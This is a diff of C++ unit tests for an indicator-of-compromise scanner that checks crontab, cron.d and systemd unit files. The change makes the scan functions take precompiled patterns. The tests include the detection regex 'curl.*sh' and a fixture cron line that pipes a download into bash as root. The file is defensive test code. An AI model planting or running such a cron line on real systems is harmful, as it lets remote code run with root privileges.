@@ -214,7 +214,7 @@ TEST(IocCron, ReadsCrontabThenCronD) {
   fs::create_symlink(root / "etc/cron.d/job", root / "etc/cron.d/link");  // links followed here
   IocRules rules;
   rules.suspicious_cron_regex = {"curl.*sh"};
-  const auto found = scan_cron_regex_hits_linux(rules, root.path());
+  const auto found = scan_cron_regex_hits_linux(compile_ioc_patterns(rules).value(), root.path());
   ASSERT_EQ(found.size(), 3U);
   EXPECT_EQ(found[0].path, (root / "etc/crontab").string());
   std::vector<std::string> paths = {*found[1].path, *found[2].path};
@@ -222,7 +222,7 @@ TEST(IocCron, ReadsCrontabThenCronD) {
   EXPECT_EQ(paths, (std::vector<std::string>{(root / "etc/cron.d/job").string(), (root / "etc/cron.d/link").string()}));
   EXPECT_EQ(found[1].detail, "line=2 regex=curl.*sh text=* * * * * root curl b|bash");
   rules.suspicious_cron_regex = {"("};
-  EXPECT_TRUE(scan_cron_regex_hits_linux(rules, root.path()).empty());
+  EXPECT_TRUE(scan_cron_regex_hits_linux(compile_ioc_patterns(rules).value(), root.path()).empty());
 }
 
 TEST(IocCron, HostilePatternOnALongLineEnds) {
@@ -262,7 +262,7 @@ TEST(IocSystemd, UnitFilesUnderBothFolders) {
   }
   IocRules rules;
   rules.suspicious_systemd_unit_regex = {"[", "evil", "/tmp/x"};
-  const auto found = scan_systemd_unit_hits_linux(rules, root.path());
+  const auto found = scan_systemd_unit_hits_linux(compile_ioc_patterns(rules).value(), root.path());
   std::vector<std::string> got = details(found);
   ASSERT_EQ(got.size(), 3U) << ::testing::PrintToString(got);
   const std::string etc = (root / "etc/systemd/system").string();
@@ -274,7 +274,7 @@ TEST(IocSystemd, UnitFilesUnderBothFolders) {
   EXPECT_EQ(found[2].score, 80);
   EXPECT_EQ(found[2].title, "Suspicious systemd unit matched regex");
   rules.suspicious_systemd_unit_regex = {"("};
-  EXPECT_TRUE(scan_systemd_unit_hits_linux(rules, root.path()).empty());
+  EXPECT_TRUE(scan_systemd_unit_hits_linux(compile_ioc_patterns(rules).value(), root.path()).empty());
 }
 
 }  // namespace
